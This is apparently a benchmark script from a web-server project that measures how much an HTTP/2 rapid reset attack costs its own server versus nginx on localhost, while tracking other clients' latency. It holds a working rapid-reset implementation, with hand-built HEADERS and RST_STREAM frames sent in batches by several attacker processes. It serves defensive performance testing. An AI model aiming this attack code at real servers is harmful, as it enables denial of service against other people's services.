#!/usr/bin/python3
"""The cost of an HTTP/2 stream that is opened and at once reset (the rapid
reset attack): tessaran-server --serve against nginx, side by side in one
run, with other clients' latency measured meanwhile.

    /usr/bin/python3 bench/server/rapid_reset.py [--seconds 10] [--attackers 2]
        [--per-connection N] [--baseline OLD_TESSARAN_BINARY]

Each attacker process opens an HTTP/2 connection, sends HEADERS and
RST_STREAM pairs for /index.html in batches of 50, and opens a new
connection when the server ends the old one (or, with --per-connection N,
after N pairs: a count under both servers' cut-offs). Server CPU time (the
process and its children) over the attack, divided by the streams the
attackers wrote, is the cost per stream. Four other clients fetch
/index.html over HTTP/1.1 keep-alive all along; their p50/p99 are reported
before and during the attack. Needs the release build and nginx.
"""
import argparse
import multiprocessing
import os
import socket
import struct
import sys
import threading
import time
import http.client

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from peers import Peers, cpu_seconds  # noqa: E402

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"


def literal(name, value):
    # A literal header field without indexing, new name: the same bytes on
    # every stream, so nothing depends on the HPACK dynamic table.
    n, v = name.encode(), value.encode()
    return bytes([0x00, len(n)]) + n + bytes([len(v)]) + v


BLOCK = b"".join(literal(k, v) for k, v in
                 ((":method", "GET"), (":scheme", "http"), (":path", "/index.html"), (":authority", "x")))


def frame(kind, flags, sid, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", sid) + payload


def pairs(first_sid, n):
    out = []
    for i in range(n):
        sid = first_sid + 2 * i
        out.append(frame(0x1, 0x5, sid, BLOCK))  # HEADERS, END_STREAM | END_HEADERS
        out.append(frame(0x3, 0x0, sid, struct.pack(">I", 0x8)))  # RST_STREAM CANCEL
    return b"".join(out)


def attacker(port, seconds, per_connection, counter):
    end = time.time() + seconds
    sent = 0
    while time.time() < end:
        try:
            s = socket.create_connection(("127.0.0.1", port), timeout=2)
            s.setblocking(True)
            s.sendall(PREFACE + frame(0x4, 0, 0, b""))
            sid = 1
            on_this = 0
            while time.time() < end and (not per_connection or on_this < per_connection):
                n = 50 if not per_connection else min(50, per_connection - on_this)
                s.sendall(pairs(sid, n))
                sid += 2 * n
                on_this += n
                sent += n
                try:  # drain what the server says, without waiting
                    s.setblocking(False)
                    while s.recv(65536):
                        pass
                except BlockingIOError:
                    pass
                finally:
                    s.setblocking(True)
            s.close()
        except OSError:
            pass
    with counter.get_lock():
        counter.value += sent


def victim(port, stop, lat):
    c = http.client.HTTPConnection("127.0.0.1", port, timeout=5)
    while not stop.is_set():
        t = time.perf_counter()
        try:
            c.request("GET", "/index.html")
            c.getresponse().read()
            lat.append(time.perf_counter() - t)
        except (OSError, http.client.HTTPException):
            c.close()
            c = http.client.HTTPConnection("127.0.0.1", port, timeout=5)
        time.sleep(0.002)


def pct(xs, p):
    xs = sorted(xs)
    return xs[min(len(xs) - 1, int(len(xs) * p))] * 1000 if xs else float("nan")


def measure(name, h1, h2, proc, a):
    stop = threading.Event()
    lat = []
    victims = [threading.Thread(target=victim, args=(h1, stop, lat)) for _ in range(4)]
    for v in victims:
        v.start()
    time.sleep(2)
    before = list(lat)
    lat.clear()
    counter = multiprocessing.Value("q", 0)
    cpu0 = cpu_seconds(proc.pid)
    attackers = [multiprocessing.Process(target=attacker, args=(h2, a.seconds, a.per_connection, counter))
                 for _ in range(a.attackers)]
    t0 = time.time()
    for p in attackers:
        p.start()
    for p in attackers:
        p.join()
    elapsed = time.time() - t0
    cpu = cpu_seconds(proc.pid) - cpu0
    during = list(lat)
    stop.set()
    for v in victims:
        v.join()
    streams = counter.value
    return (name, streams / elapsed, cpu, cpu / max(streams, 1) * 1e6, pct(before, 0.5), pct(during, 0.5),
            pct(during, 0.99))


def main():
    ap = argparse.ArgumentParser()
    ap.add_argument("--seconds", type=int, default=10)
    ap.add_argument("--attackers", type=int, default=2)
    ap.add_argument("--workers", type=int, default=4)
    ap.add_argument("--baseline", help="another tessaran-server binary (an earlier build) to measure alongside")
    ap.add_argument("--per-connection", type=int, default=0,
                    help="pairs per connection before a new one (0: until the server ends it)")
    a = ap.parse_args()
    with Peers(a.workers, baseline=a.baseline) as peers:
        rows = [measure(name, h1, h2, proc, a) for name, h1, h2, proc in peers.targets]
    mode = f"{a.per_connection} per connection" if a.per_connection else "until the server cuts the connection"
    print(f"rapid reset: {a.attackers} attackers for {a.seconds}s, {mode}, {a.workers} workers")
    print(f"{'server':9} {'streams/s':>10} {'cpu s':>7} {'us/stream':>10} {'p50 before':>11} {'p50 during':>11} "
          f"{'p99 during':>11}")
    for r in rows:
        print(f"{r[0]:9} {r[1]:10.0f} {r[2]:7.2f} {r[3]:10.2f} {r[4]:10.2f}ms {r[5]:10.2f}ms {r[6]:10.2f}ms")
    print(f"cost per stream tessaran/nginx: {rows[0][3] / rows[-1][3]:.2f}")


if __name__ == "__main__":
    main()
